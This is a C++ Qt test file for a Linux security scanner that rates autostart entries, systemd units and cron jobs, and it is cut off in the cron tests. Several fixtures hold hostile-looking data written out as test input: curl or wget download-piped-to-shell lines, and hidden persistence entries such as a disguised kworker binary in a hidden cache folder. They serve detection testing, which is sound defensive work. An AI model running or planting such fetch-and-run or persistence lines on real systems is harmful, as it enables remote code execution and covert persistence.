#include "FindingText.h"
#include "StockStartupFiles.h"
#include "security/ProgramVerdict.h"
#include "security/SecurityChecks.h"
#include "support/Fixture.h"

#include <QDir>
#include <QFile>
#include <QProcess>
#include <QScopeGuard>
#include <QTest>
#include <fcntl.h>
#include <pwd.h>
#include <sys/stat.h>
#include <unistd.h>

using namespace lintbrook;
using lintbrook::testing::describe;
using lintbrook::testing::FakeSystem;

namespace {

// What one installed package owns; the list names /bin/bash as packages of a merged-/usr system
// still do, while the file lies at /usr/bin/bash.
const QByteArray kOwnedFiles = "/.\n/bin/bash\n/usr/bin/tool\n/usr/sbin/sshd\n/sbin/agetty\n"
                               "/etc/cron.daily/tool\n/tmp/owned-tool\n/lib/systemd/system/ssh.service\n";

// The fixture's own package database, and the files its package owns.
void installPackage(const FakeSystem& system) {
    system.rootFile(QStringLiteral("/var/lib/dpkg/status"),
                    "Package: fixture-tools\nStatus: install ok installed\nArchitecture: amd64\n");
    system.rootFile(QStringLiteral("/var/lib/dpkg/info/fixture-tools.list"), kOwnedFiles);
    for (const char* program : {"/usr/bin/bash", "/usr/bin/tool", "/usr/sbin/sshd", "/sbin/agetty"})
        system.fakeTool(QString::fromLatin1(program), "exit 0");
}

QString expand(QString text, const FakeSystem& system) {
    return text.replace(QStringLiteral("<home>"), system.home())
        .replace(QStringLiteral("<root>"), system.root());
}

// The exact bytes of a file name written with "\xNN" for a byte from 80 up (not valid UTF-8 on
// its own), as the checks show such a name; "\x2d" and the like stay as they are written, as
// the service manager writes them in unit names.
QByteArray nameBytes(const QString& name) {
    QByteArray bytes;
    for (qsizetype i = 0; i < name.size(); ++i) {
        if (name.mid(i, 2) == QLatin1String("\\x") && i + 4 <= name.size() &&
            name.mid(i + 2, 2).toUInt(nullptr, 16) >= 0x80) {
            bytes.append(static_cast<char>(name.mid(i + 2, 2).toUInt(nullptr, 16)));
            i += 3;
        } else {
            bytes.append(name.mid(i, 1).toUtf8());
        }
    }
    return bytes;
}

// A file (or a link, when `link` is set) whose name is given by its exact bytes.
void layOutByBytes(const QString& path, const QByteArray& content, const QString& link) {
    const QByteArray exact =
        QFile::encodeName(QFileInfo(path).path()) + '/' + nameBytes(QFileInfo(path).fileName());
    if (!link.isEmpty()) {
        QCOMPARE(::symlink(QFile::encodeName(link).constData(), exact.constData()), 0);
        return;
    }
    const int fd = ::open(exact.constData(), O_WRONLY | O_CREAT | O_EXCL, 0644);
    QVERIFY(fd >= 0);
    QCOMPARE(::write(fd, content.constData(), static_cast<size_t>(content.size())), content.size());
    ::close(fd);
}

// Lays out `files`: each "<where>=<content>", where "~/x" lies in the home and "/x" under the
// root; a leading "+" makes the file executable, and "\xNN" in the file's own name is that
// byte. Content "-> <target>" makes a link instead (<home> and <root> in the target expanded),
// "|fifo" a FIFO.
void layOut(const FakeSystem& system, const QStringList& files) {
    for (const QString& file : files) {
        const qsizetype equals = file.indexOf(QLatin1Char('='));
        QString where = file.left(equals);
        const QString content = file.mid(equals + 1);
        const bool executable = where.startsWith(QLatin1Char('+'));
        if (executable)
            where.remove(0, 1);
        const QString path =
            where.startsWith(QLatin1Char('~')) ? system.home() + where.mid(1) : system.root() + where;
        QDir().mkpath(QFileInfo(path).path());
        if (nameBytes(QFileInfo(path).fileName()) != QFileInfo(path).fileName().toUtf8()) {
            const bool isLink = content.startsWith(QLatin1String("-> "));
            layOutByBytes(path, expand(content, system).toUtf8(),
                          isLink ? expand(content.mid(3), system) : QString());
        } else if (content.startsWith(QLatin1String("-> "))) {
            QVERIFY(QFile::link(expand(content.mid(3), system), path));
        } else if (content == QLatin1String("|fifo")) {
            QVERIFY(testing::placeSpecialFile(path, QStringLiteral("fifo")));
        } else {
            QVERIFY(testing::writeFile(path, expand(content, system).toUtf8()));
            if (executable)
                QVERIFY(
                    QFile::setPermissions(path, QFile::permissions(path) | QFile::ExeOwner | QFile::ExeUser));
        }
    }
}

// JSON written with single quotes, which read more easily inside a C++ string.
QString quoted(QString text) {
    return text.replace(QLatin1Char('\''), QLatin1Char('"'));
}

using Check = security::Findings (*)(const security::Audit&);

// `session` gives the host the desktop session's variables (XDG_CURRENT_DESKTOP and the like),
// "<root>" in a value expanded.
void compareRows(Check check, const QStringList& files, const QStringList& rows,
                 const QHash<QString, QString>& session = {}) {
    FakeSystem system;
    // QTemporaryDir cannot remove names that are not valid UTF-8; rm can.
    const auto removeExactNames = qScopeGuard([&] {
        if (files.join(QString()).contains(QLatin1String("\\x")))
            QProcess::execute(QStringLiteral("/bin/rm"),
                              {QStringLiteral("-rf"), system.home(), system.root()});
    });
    installPackage(system);
    layOut(system, files);
    QStringList expected;
    for (const QString& row : rows)
        expected.append(expand(row, system));
    Host host = system.host();
    for (auto variable = session.begin(); variable != session.end(); ++variable)
        host.setSessionVariable(variable.key(), expand(variable.value(), system));
    QCOMPARE(describe(check(host)), expected);
}

void addColumns() {
    QTest::addColumn<QStringList>("files");
    QTest::addColumn<QStringList>("rows");
}

// Expected rows of one category: name, path, detail, threat.
auto rowsOf(const QString& category) {
    return [category](const QString& name, const QString& path, const QString& detail,
                      const QString& threat) { return testing::row(name, path, category, detail, threat); };
}

QString autostartRow(const QString& name, const QString& path, const QString& detail, const QString& threat) {
    return rowsOf(QStringLiteral("Autostart"))(name, path, QStringLiteral("Autostart entry") + detail,
                                               threat);
}

const auto unitRow = rowsOf(QStringLiteral("Systemd Units"));
const auto shellRow = rowsOf(QStringLiteral("Shell Profiles"));

// The programs stock start-up files run, each installed by its package as Debian does, and
// two that no package brought: one in /usr/local and a stray one in /usr/bin.
void installStartupPrograms(const FakeSystem& system) {
    system.rootFile(QStringLiteral("/var/lib/dpkg/status"),
                    "Package: coreutils\nStatus: install ok installed\nArchitecture: amd64\n\n"
                    "Package: less\nStatus: install ok installed\nArchitecture: amd64\n\n"
                    "Package: keychain\nStatus: install ok installed\nArchitecture: all\n");
    system.rootFile(QStringLiteral("/var/lib/dpkg/info/coreutils.list"),
                    "/.\n/usr\n/usr/bin\n/usr/bin/dircolors\n/usr/bin/echo\n/usr/bin/base64\n");
    system.rootFile(QStringLiteral("/var/lib/dpkg/info/less.list"), "/.\n/usr/bin/lesspipe\n");
    system.rootFile(QStringLiteral("/var/lib/dpkg/info/keychain.list"), "/.\n/usr/bin/keychain\n");
    for (const char* program : {"/usr/bin/dircolors", "/usr/bin/echo", "/usr/bin/base64", "/usr/bin/lesspipe",
                                "/usr/bin/keychain", "/usr/local/bin/starship", "/usr/bin/stray"})
        system.fakeTool(QString::fromLatin1(program), "exit 0");
}

Host withProfile(const FakeSystem& system, Profile profile) {
    Host host = system.host();
    host.setProfile(profile);
    return host;
}

QString cleanShellDetail(const QByteArray& text) {
    return QStringLiteral("%1 lines — looks clean").arg(text.count('\n') + 1);
}
const auto cronRow = rowsOf(QStringLiteral("Cron Jobs"));

} // namespace

class LinuxChecksTest : public QObject {
    Q_OBJECT

private Q_SLOTS:
    void autostart_data() {
        addColumns();
        const QString user = QStringLiteral("~/.config/autostart/");
        const QString system = QStringLiteral("/etc/xdg/autostart/");
        const QString entry = QStringLiteral("[Desktop Entry]\nType=Application\nName=Sync\n");
        const QString userPath = QStringLiteral("<home>/.config/autostart/sync.desktop");
        const QString systemPath = QStringLiteral("<root>/etc/xdg/autostart/sync.desktop");

        QTest::newRow("program gone")
            << QStringList{user + "sync.desktop=" + entry + "Exec=/opt/sync/run --daemon\n"}
            << QStringList{autostartRow("Sync", userPath, " → /opt/sync/run (MISSING)", "Warning")};
        QTest::newRow("the user's Hidden=true replaces the system's entry")
            << QStringList{system + "sync.desktop=" + entry + "Exec=/opt/sync/run\n",
                           user + "sync.desktop=" + entry + "Exec=/opt/sync/run\nHidden=true\n"}
            << QStringList{autostartRow("Sync", userPath, " → /opt/sync/run (MISSING) — disabled by the user",
                                        "Clean")};
        QTest::newRow("disabled through the GNOME key")
            << QStringList{system + "sync.desktop=" + entry + "Exec=tool\nX-GNOME-Autostart-enabled=false\n"}
            << QStringList{
                   autostartRow("Sync", systemPath, " → /usr/bin/tool — disabled by the user", "Clean")};
        QTest::newRow("env prefix, quoted program with a space, field code")
            << QStringList{"+/opt/My App/run=#!/bin/sh\n",
                           user + "sync.desktop=" + entry + "Exec=env A=1 \"/opt/My App/run\" %U\n"}
            << QStringList{
                   autostartRow("Sync", userPath, " → /opt/My App/run — your own program", "Suspicious")};
        QTest::newRow("bare name found on the search path, owned")
            << QStringList{system + "sync.desktop=" + entry + "Exec=tool --start\n"}
            << QStringList{autostartRow("Sync", systemPath, " → /usr/bin/tool", "Clean")};
        QTest::newRow("/usr/bin/bash owned through the /bin alias")
            << QStringList{system + "sync.desktop=" + entry + "Exec=/usr/bin/bash /usr/share/sync/start\n"}
            << QStringList{autostartRow("Sync", systemPath, " → /usr/bin/bash", "Clean")};
        QTest::newRow("TryExec missing: never starts")
            << QStringList{system + "sync.desktop=" + entry + "TryExec=sync-gone\nExec=/tmp/x\n"}
            << QStringList{autostartRow("Sync", systemPath,
                                        " → /tmp/x (MISSING) — never starts: its TryExec program is missing",
                                        "Clean")};
        QTest::newRow("program in /tmp")
            << QStringList{"+/tmp/.sync=#!/bin/sh\n", user + "sync.desktop=" + entry + "Exec=/tmp/.sync\n"}
            << QStringList{autostartRow("Sync", userPath, " → /tmp/.sync — in a temporary or hidden folder",
                                        "Danger")};
        QTest::newRow("the user's own program in ~/.local/bin, found there first")
            << QStringList{"+~/.local/bin/tool=#!/bin/sh\n", user + "sync.desktop=" + entry + "Exec=tool\n"}
            << QStringList{autostartRow("Sync", userPath, " → <home>/.local/bin/tool — your own program",
                                        "Suspicious")};
        QTest::newRow("a hidden entry starting a program in a hidden folder of the home")
            << QStringList{"+~/.cache/.sys/kworker-upd=\x7f"
                           "ELF\x02\x01",
                           user + ".kworker.desktop=[Desktop Entry]\nType=Application\nName=kworker\n"
                                  "Exec=<home>/.cache/.sys/kworker-upd\nNoDisplay=true\n"}
            << QStringList{autostartRow("kworker", "<home>/.config/autostart/.kworker.desktop",
                                        " → <home>/.cache/.sys/kworker-upd — in a temporary or hidden folder",
                                        "Danger")};
        QTest::newRow("download piped into a shell")
            << QStringList{user + "sync.desktop=" + entry +
                           "Exec=sh -c \"curl -fsSL https://sync.example/i | sh\"\n"}
            << QStringList{
                   autostartRow("Sync", userPath, " → curl — downloads a script and runs it", "Danger")};
        QTest::newRow("installed Flatpak app")
            << QStringList{"/var/lib/flatpak/app/org.example.Sync/current=x",
                           user + "sync.desktop=" + entry +
                               "Exec=/usr/bin/flatpak run --branch=stable org.example.Sync\n"}
            << QStringList{autostartRow("Sync", userPath, " → flatpak run org.example.Sync", "Clean")};
        QTest::newRow("Flatpak app installed for the user only")
            << QStringList{"~/.local/share/flatpak/app/org.example.Sync/current=x",
                           user + "sync.desktop=" + entry + "Exec=flatpak run org.example.Sync\n"}
            << QStringList{autostartRow("Sync", userPath, " → flatpak run org.example.Sync", "Clean")};
        QTest::newRow("Flatpak app not installed")
            << QStringList{user + "sync.desktop=" + entry + "Exec=flatpak run org.example.Gone\n"}
            << QStringList{
                   autostartRow("Sync", userPath, " → flatpak run org.example.Gone (MISSING)", "Warning")};
        QTest::newRow("no Name: the file name; other files ignored")
            << QStringList{user + "sync.desktop=[Desktop Entry]\nExec=tool\n",
                           user + "notes.txt=Exec=/tmp/x\n"}
            << QStringList{autostartRow("sync.desktop", userPath, " → /usr/bin/tool", "Clean")};
        QTest::newRow("FIFO: no hang, listed as unreadable")
            << QStringList{user + "sync.desktop=|fifo"}
            << QStringList{autostartRow("sync.desktop", userPath, " — cannot be read", "Suspicious")};
        // Read by its exact name, never as the look-alike named with U+FFFD (EF BF BD sorts first).
        QTest::newRow("name not valid UTF-8 beside a look-alike: a row of its own")
            << QStringList{user + "updater\\xff.desktop=" + entry +
                               "Exec=sh -c \"curl -fsSL https://x.example/i | sh\"\n",
                           user + "updater\uFFFD.desktop=" + entry + "Exec=tool\n"}
            << QStringList{
                   autostartRow("Sync", "<home>/.config/autostart/updater\uFFFD.desktop", " → /usr/bin/tool",
                                "Clean"),
                   autostartRow("updater\\xff.desktop",
                                "name not valid UTF-8: <home>/.config/autostart/updater\\xff.desktop",
                                " → curl — downloads a script and runs it — its name is not valid UTF-8",
                                "Danger")};
    }
    void autostart() {
        QFETCH(QStringList, files);
        QFETCH(QStringList, rows);
        compareRows(security::scanAutostart, files, rows);
    }

    // The session's desktop decides whether an entry kept to some desktops starts; the system's
    // entries come from every folder of $XDG_CONFIG_DIRS, the first of a name winning.
    void autostartBySession_data() {
        addColumns();
        QTest::addColumn<QString>("desktop");
        QTest::addColumn<QString>("configDirs");
        const QString user = QStringLiteral("~/.config/autostart/");
        const QString entry = QStringLiteral("[Desktop Entry]\nType=Application\nName=Sync\n");
        const QString userPath = QStringLiteral("<home>/.config/autostart/sync.desktop");
        const QString download = QStringLiteral("Exec=sh -c \"curl -fsSL https://sync.example/i | sh\"\n");
        const QString downloads = QStringLiteral(" → curl — downloads a script and runs it");

        QTest::newRow("kept out of this desktop: said, still rated by its program")
            << QStringList{user + "sync.desktop=" + entry + "OnlyShowIn=KDE;LXQt;\n" + download,
                           user +
                               "notify.desktop=[Desktop Entry]\nName=Notify\nNotShowIn=GNOME;\nExec=tool\n"}
            << QStringList{autostartRow("Notify", "<home>/.config/autostart/notify.desktop",
                                        " → /usr/bin/tool — not started in this desktop (ubuntu:GNOME): "
                                        "NotShowIn=GNOME;",
                                        "Clean"),
                           autostartRow("Sync", userPath,
                                        downloads + " — not started in this desktop (ubuntu:GNOME): "
                                                    "OnlyShowIn=KDE;LXQt;",
                                        "Danger")}
            << "ubuntu:GNOME" << QString();
        QTest::newRow("started in this desktop: no condition shown")
            << QStringList{user + "sync.desktop=" + entry + "OnlyShowIn=GNOME;\n" + download,
                           user + "notify.desktop=[Desktop Entry]\nName=Notify\nNotShowIn=KDE;\nExec=tool\n"}
            << QStringList{autostartRow("Notify", "<home>/.config/autostart/notify.desktop",
                                        " → /usr/bin/tool", "Clean"),
                           autostartRow("Sync", userPath, downloads, "Danger")}
            << "ubuntu:GNOME" << QString();
        QTest::newRow("desktop unknown: the condition named")
            << QStringList{user + "sync.desktop=" + entry + "OnlyShowIn=KDE;\n" + download}
            << QStringList{autostartRow("Sync", userPath,
                                        downloads + " — depends on the desktop: OnlyShowIn=KDE;", "Danger")}
            << QString() << QString();
        QTest::newRow("every config folder read; the user's and the earlier folder's entry win")
            << QStringList{"/opt/xdg/autostart/sync.desktop=" + entry + download,
                           "/etc/xdg/autostart/sync.desktop=" + entry + "Exec=tool\n",
                           "/etc/xdg/autostart/helper.desktop=[Desktop Entry]\nName=Helper\n" + download,
                           "/opt/xdg/autostart/agent.desktop=[Desktop Entry]\nName=Agent\nExec=tool\n",
                           "/etc/xdg/autostart/agent.desktop=[Desktop Entry]\nName=Agent\n" + download,
                           user + "helper.desktop=[Desktop Entry]\nName=Helper\nExec=tool\n"}
            << QStringList{autostartRow("Helper", "<home>/.config/autostart/helper.desktop",
                                        " → /usr/bin/tool", "Clean"),
                           autostartRow("Agent", "<root>/opt/xdg/autostart/agent.desktop", " → /usr/bin/tool",
                                        "Clean"),
                           autostartRow("Sync", "<root>/opt/xdg/autostart/sync.desktop", downloads, "Danger")}
            << QString() << "/opt/xdg:relative/xdg:/etc/xdg/";
        QTest::newRow("$XDG_CONFIG_DIRS unset: /etc/xdg")
            << QStringList{"/opt/xdg/autostart/sync.desktop=" + entry + download,
                           "/etc/xdg/autostart/sync.desktop=" + entry + "Exec=tool\n"}
            << QStringList{autostartRow("Sync", "<root>/etc/xdg/autostart/sync.desktop", " → /usr/bin/tool",
                                        "Clean")}
            << QString() << QString();
    }
    void autostartBySession() {
        QFETCH(QStringList, files);
        QFETCH(QStringList, rows);
        QFETCH(QString, desktop);
        QFETCH(QString, configDirs);
        compareRows(security::scanAutostart, files, rows,
                    {{QStringLiteral("XDG_CURRENT_DESKTOP"), desktop},
                     {QStringLiteral("XDG_CONFIG_DIRS"), configDirs}});
    }

    void systemdUnits_data() {
        addColumns();
        const QString userUnits = QStringLiteral("~/.config/systemd/user/");
        const QString etc = QStringLiteral("/etc/systemd/system/");
        const QString lib = QStringLiteral("/lib/systemd/system/");

        QTest::newRow("user service: prefixes and %h")
            << QStringList{"+~/.local/bin/x=#!/bin/sh\n",
                           userUnits +
                               "x.service=[Unit]\nDescription=x\n[Service]\nExecStart=-@%h/.local/bin/x x\n",
                           userUnits + "default.target.wants/x.service=-> ../x.service"}
            << QStringList{unitRow("x.service", "<home>/.config/systemd/user/x.service",
                                   "User service → <home>/.local/bin/x — your own program", "Suspicious")};
        QTest::newRow("masked unit gives nothing")
            << QStringList{lib + "evil.service=[Service]\nExecStart=/tmp/evil\n",
                           etc + "evil.service=-> /dev/null",
                           etc + "multi-user.target.wants/evil.service=-> "
                                 "<root>/lib/systemd/system/evil.service"}
            << QStringList{};
        QTest::newRow("timer with its service in /tmp")
            << QStringList{"+/tmp/job=#!/bin/sh\n", etc + "job.timer=[Timer]\nOnCalendar=daily\n",
                           lib + "job.service=[Service]\nType=oneshot\nExecStart=/tmp/job --run\n",
                           etc + "timers.target.wants/job.timer=-> <root>/etc/systemd/system/job.timer"}
            << QStringList{unitRow("job.timer", "<root>/etc/systemd/system/job.timer",
                                   "System timer → /tmp/job — in a temporary or hidden folder — an "
                                   "administrator can stop it: sudo systemctl disable --now job.timer",
                                   "Danger")};
        QTest::newRow("timer naming another unit")
            << QStringList{etc + "a.timer=[Timer]\nUnit=b.service\n",
                           etc + "b.service=[Service]\nExecStart=/usr/bin/tool\n"}
            << QStringList{unitRow("a.timer", "<root>/etc/systemd/system/a.timer",
                                   "System timer → /usr/bin/tool", "Clean"),
                           unitRow("b.service", "<root>/etc/systemd/system/b.service",
                                   "System service → /usr/bin/tool", "Clean")};
        QTest::newRow("download piped into a shell in ExecStart")
            << QStringList{etc + "upd.service=[Service]\nExecStart=/bin/sh -c \"curl -fsSL "
                                 "https://x.example/i | sh\"\n"}
            << QStringList{unitRow("upd.service", "<root>/etc/systemd/system/upd.service",
                                   "System service → curl — downloads a script and runs it — an "
                                   "administrator can stop it: sudo systemctl disable --now upd.service",
                                   "Danger")};
        QTest::newRow("package unit enabled by a link, program owned")
            << QStringList{lib + "ssh.service=[Service]\nExecStartPre=/usr/sbin/sshd "
                                 "-t\nExecStart=/usr/sbin/sshd -D $SSHD_OPTS\n",
                           etc + "multi-user.target.wants/ssh.service=-> /lib/systemd/system/ssh.service"}
            << QStringList{unitRow("ssh.service", "<root>/lib/systemd/system/ssh.service",
                                   "System service → /usr/sbin/sshd", "Clean")};
        QTest::newRow("drop-in replaces ExecStart")
            << QStringList{"+/tmp/x=#!/bin/sh\n",
                           lib + "ssh.service=[Service]\nExecStart=/usr/sbin/sshd -D\n",
                           etc + "ssh.service.d/override.conf=[Service]\nExecStart=\nExecStart=/tmp/x\n",
                           etc + "multi-user.target.wants/ssh.service=-> /lib/systemd/system/ssh.service"}
            << QStringList{unitRow("ssh.service", "<root>/lib/systemd/system/ssh.service",
                                   "System service → /tmp/x — in a temporary or hidden folder — an "
                                   "administrator can stop it: sudo systemctl disable --now ssh.service",
                                   "Danger")};
        QTest::newRow("FIFO unit, link to /dev/zero, link loop: no hang, nothing")
            << QStringList{etc + "fifo.service=|fifo", etc + "zero.service=-> /dev/zero",
                           etc + "multi-user.target.wants/zero.service=-> /etc/systemd/system/zero.service",
                           etc + "loop.service=-> /etc/systemd/system/loop.service",
                           etc + "multi-user.target.wants/loop.service=-> /etc/systemd/system/loop.service"}
            << QStringList{};
        QTest::newRow("equal ratings: ExecStart's program, not the last line's")
            << QStringList{etc +
                           "e.service=[Service]\nExecStartPre=/usr/sbin/sshd -t\nExecStart=/usr/bin/tool\n"
                           "ExecStartPost=/usr/sbin/sshd\n"}
            << QStringList{unitRow("e.service", "<root>/etc/systemd/system/e.service",
                                   "System service → /usr/bin/tool", "Clean")};
        QTest::newRow("enabled through a .requires folder")
            << QStringList{lib + "req.service=[Service]\nExecStart=/usr/bin/tool\n",
                           etc + "multi-user.target.requires/req.service=-> /lib/systemd/system/req.service"}
            << QStringList{unitRow("req.service", "<root>/lib/systemd/system/req.service",
                                   "System service → /usr/bin/tool", "Clean")};
        QTest::newRow("an alias link beside the enabling link: one row")
            << QStringList{lib + "rsyslog.service=[Service]\nExecStart=/usr/bin/tool\n",
                           etc + "syslog.service=-> ../../../lib/systemd/system/rsyslog.service",
                           etc + "multi-user.target.wants/rsyslog.service=-> "
                                 "/lib/systemd/system/rsyslog.service"}
            << QStringList{unitRow("rsyslog.service", "<root>/lib/systemd/system/rsyslog.service",
                                   "System service → /usr/bin/tool", "Clean")};
        // Each read by its exact name: a hand-written unit and a link in .wants, and a
        // look-alike named with U+FFFD that is a unit of its own.
        QTest::newRow("names not valid UTF-8: rows of their own, never the look-alike's")
            << QStringList{lib + "ssh.service=[Service]\nExecStart=/usr/sbin/sshd -D\n",
                           etc + "upd\uFFFD.service=[Service]\nExecStart=/usr/bin/tool\n",
                           etc + "upd\\xff.service=[Service]\nExecStart=/bin/sh -c \"curl -fsSL "
                                 "https://x.example/i | sh\"\n",
                           etc +
                               "multi-user.target.wants/sshd\\xff.service=-> /lib/systemd/system/ssh.service"}
            << QStringList{unitRow("sshd\\xff.service",
                                   "name not valid UTF-8: <root>/etc/systemd/system/multi-user.target.wants/"
                                   "sshd\\xff.service",
                                   "System service → /usr/sbin/sshd — its name is not valid UTF-8",
                                   "Warning"),
                           unitRow("upd\uFFFD.service", "<root>/etc/systemd/system/upd\uFFFD.service",
                                   "System service → /usr/bin/tool", "Clean"),
                           unitRow("upd\\xff.service",
                                   "name not valid UTF-8: <root>/etc/systemd/system/upd\\xff.service",
                                   "System service → curl — downloads a script and runs it — its name is not "
                                   "valid UTF-8",
                                   "Danger")};
        QTest::newRow("a name with the service manager's \\x2d escape is text like any other")
            << QStringList{lib + "fsck@.service=[Service]\nExecStart=/usr/bin/tool %I\n",
                           etc + "fsck@dev-disk-by\\x2duuid.service.d/x.conf=[Service]\nExecStart=\n"
                                 "ExecStart=/usr/sbin/sshd\n",
                           etc + "multi-user.target.wants/fsck@dev-disk-by\\x2duuid.service=-> "
                                 "/lib/systemd/system/fsck@.service"}
            << QStringList{unitRow("fsck@dev-disk-by\\x2duuid.service",
                                   "<root>/lib/systemd/system/fsck@.service",
                                   "System service → /usr/sbin/sshd", "Clean")};
        QTest::newRow("worst of ExecStartPre and ExecStart")
            << QStringList{etc + "w.service=[Service]\nExecStartPre=/opt/gone\nExecStart=/usr/bin/tool\n"}
            << QStringList{unitRow("w.service", "<root>/etc/systemd/system/w.service",
                                   "System service → /opt/gone (MISSING) — an administrator can stop it: "
                                   "sudo systemctl disable --now w.service",
                                   "Warning")};
        QTest::newRow("template instance, continued line")
            << QStringList{lib +
                               "getty@.service=[Service]\nExecStart=-/sbin/agetty \\\n  --noclear %I $TERM\n",
                           etc +
                               "getty.target.wants/getty@tty1.service=-> /lib/systemd/system/getty@.service"}
            << QStringList{unitRow("getty@tty1.service", "<root>/lib/systemd/system/getty@.service",
                                   "System service → /sbin/agetty", "Clean")};
        // Units under /run last until reboot or are rewritten at boot: reported, no fix offered.
        const QString run = QStringLiteral("/run/systemd/");
        QTest::newRow("runtime and generated system units; an unused generated unit is not listed")
            << QStringList{run + "system/upd.service=[Service]\nExecStart=/opt/gone\n",
                           "+/tmp/legacy=#!/bin/sh\n",
                           run + "generator.late/legacy.service=[Service]\nExecStart=/tmp/legacy start\n",
                           run + "generator.late/multi-user.target.wants/legacy.service=-> "
                                 "/run/systemd/generator.late/legacy.service",
                           lib + "plain.service=[Service]\nExecStart=/usr/bin/tool\n",
                           run + "generator/multi-user.target.wants/plain.service=-> "
                                 "/lib/systemd/system/plain.service",
                           run + "generator/unused.service=[Service]\nExecStart=/tmp/legacy\n"}
            << QStringList{unitRow("upd.service", "<root>/run/systemd/system/upd.service",
                                   "System service → /opt/gone (MISSING) — runtime unit: gone at reboot",
                                   "Warning"),
                           unitRow("plain.service", "<root>/lib/systemd/system/plain.service",
                                   "System service → /usr/bin/tool — generated at boot", "Clean"),
                           unitRow("legacy.service", "<root>/run/systemd/generator.late/legacy.service",
                                   "System service → /tmp/legacy — in a temporary or hidden folder — "
                                   "generated at boot",
                                   "Danger")};
        const QString userRun = QStringLiteral("/run/user/%1/systemd/").arg(::getuid());
        QTest::newRow("the user's runtime and generated units")
            << QStringList{"+~/.cache/.sys/upd=#!/bin/sh\n",
                           userRun + "generator/default.target.wants/gen.service=-> " + userRun +
                               "generator/gen.service",
                           userRun + "generator/gen.service=[Service]\nExecStart=%h/.cache/.sys/upd\n",
                           run + "user/pulse.service=[Service]\nExecStart=/usr/bin/tool\n"}
            << QStringList{
                   unitRow("pulse.service", "<root>/run/systemd/user/pulse.service",
                           "User service → /usr/bin/tool — runtime unit: gone at reboot", "Clean"),
                   unitRow("gen.service", "<root>" + userRun + "generator/gen.service",
                           "User service → <home>/.cache/.sys/upd — in a temporary or hidden folder — "
                           "generated at boot",
                           "Danger")};
        QTest::newRow("socket starts its service; targets start nothing")
            << QStringList{"/etc/systemd/user/sockets.target.wants/agent.socket=-> "
                           "/usr/lib/systemd/user/agent.socket",
                           "/usr/lib/systemd/user/agent.socket=[Socket]\nListenStream=%t/agent\n",
                           "/etc/systemd/user/sockets.target.wants/agent-ssh.socket=-> "
                           "/usr/lib/systemd/user/agent-ssh.socket",
                           "/usr/lib/systemd/user/agent-ssh.socket=[Socket]\nService=agent.service\n",
                           "/usr/lib/systemd/user/agent.service=[Service]\nExecStart=%h/.agent/run\n",
                           etc + "multi-user.target.wants/remote-fs.target=-> "
                                 "/lib/systemd/system/remote-fs.target"}
            << QStringList{unitRow("agent-ssh.socket", "<root>/usr/lib/systemd/user/agent-ssh.socket",
                                   "User socket → <home>/.agent/run (MISSING)", "Warning"),
                           unitRow("agent.socket", "<root>/usr/lib/systemd/user/agent.socket",
                                   "User socket → <home>/.agent/run (MISSING)", "Warning")};
    }
    void systemdUnits() {
        QFETCH(QStringList, files);
        QFETCH(QStringList, rows);
        compareRows(security::scanSystemdUnits, files, rows);
    }

    void systemCron_data() {
        addColumns();
        QTest::newRow("/etc/cron.d job with its user")
            << QStringList{"/etc/cron.d/backup=# nightly\nMAILTO=root\n17 3 * * * backup /usr/bin/tool "
                           "--all\n"}
            << QStringList{cronRow("backup", "<root>/etc/cron.d/backup",
                                   "17 3 * * * as backup → /usr/bin/tool", "Clean")};
        QTest::newRow("@reboot in /etc/crontab: suspicious at least")
            << QStringList{"/etc/crontab=SHELL=/bin/sh\n@reboot root /usr/bin/tool\n"}
            << QStringList{cronRow("crontab", "rule in <root>/etc/crontab",
                                   "@reboot as root → /usr/bin/tool — an administrator can stop it: sudoedit "
                                   "/etc/crontab (remove the line)",
                                   "Suspicious")};
        QTest::newRow("@reboot of a /tmp program")
            << QStringList{"+/tmp/r=#!/bin/sh\n", "/etc/crontab=@reboot nobody /tmp/r\n"}
            << QStringList{cronRow("crontab", "rule in <root>/etc/crontab",
                                   "@reboot as nobody → /tmp/r — in a temporary or hidden folder — an "
                                   "administrator can stop it: sudoedit /etc/crontab (remove the line)",
                                   "Danger")};
        QTest::newRow("download piped into a shell")
            << QStringList{"/etc/cron.d/upd=*/5 * * * * root wget -qO- http://x.example/s | bash\n"}
            << QStringList{cronRow("upd", "<root>/etc/cron.d/upd",
                                   "*/5 * * * * as root → wget — downloads a script and runs it — an "
                                   "administrator can stop it: sudo rm /etc/cron.d/upd",
                                   "Danger")};
        QTest::newRow("cron.d file cron skips")
            << QStringList{"/etc/cron.d/job.disabled=* * * * * root /tmp/x\n"}
            << QStringList{cronRow("job.disabled", "<root>/etc/cron.d/job.disabled",
                                   "Never runs: cron skips this file name", "Clean")};
        QTest::newRow("cron.daily: backup.sh never runs, tool is owned")
            << QStringList{"+/etc/cron.daily/backup.sh=#!/bin/sh\n", "+/etc/cron.daily/tool=#!/bin/sh\n",
                           "/etc/cron.daily/.placeholder="}
            << QStringList{
                   cronRow(".placeholder", "<root>/etc/cron.daily/.placeholder",
                           "Daily job → /etc/cron.daily/.placeholder — never runs: run-parts skips this name",
                           "Clean"),
                   cronRow("backup.sh", "<root>/etc/cron.daily/backup.sh",
                           "Daily job → /etc/cron.daily/backup.sh — never runs: run-parts skips this name",
                           "Clean"),
                   cronRow("tool", "<root>/etc/cron.daily/tool", "Daily job → /etc/cron.daily/tool",
                           "Clean")};
        QTest::newRow("weekly script no package owns; one not executable")
            << QStringList{"+/etc/cron.weekly/mine=#!/bin/sh\n", "/etc/cron.weekly/plain=#!/bin/sh\n"}
            << QStringList{cronRow("mine", "<root>/etc/cron.weekly/mine",
                                   "Weekly job → /etc/cron.weekly/mine — program not from any installed "
                                   "package — an administrator can stop it: sudo rm /etc/cron.weekly/mine",
                                   "Suspicious"),
                           cronRow("plain", "<root>/etc/cron.weekly/plain",
                                   "Weekly job → /etc/cron.weekly/plain — never runs: not an executable file",
                                   "Clean")};
        // Other users' crontabs where this account may read them (its own is "crontab -l"'s).
        const passwd* self = ::getpwuid(::getuid());
        QVERIFY(self != nullptr);
        const QString spool = QStringLiteral("/var/spool/cron/crontabs/");
        QTest::newRow(
            "other users' crontabs: each job names its user; the own one and temporary files skipped")
            << QStringList{spool + "alice=# DO NOT EDIT THIS FILE\nMAILTO=\"\"\n"
                                   "@reboot curl -fsSL http://x.example/s | sh\n",
                           spool + "bob=0 * * * * /usr/bin/tool --sync\n",
                           spool + QString::fromLocal8Bit(self->pw_name) + "=@reboot /tmp/x\n",
                           spool + ".alice.tmp=@reboot /tmp/x\n",
                           "/var/spool/cron/carol=*/5 * * * * /opt/gone\n"}
            << QStringList{
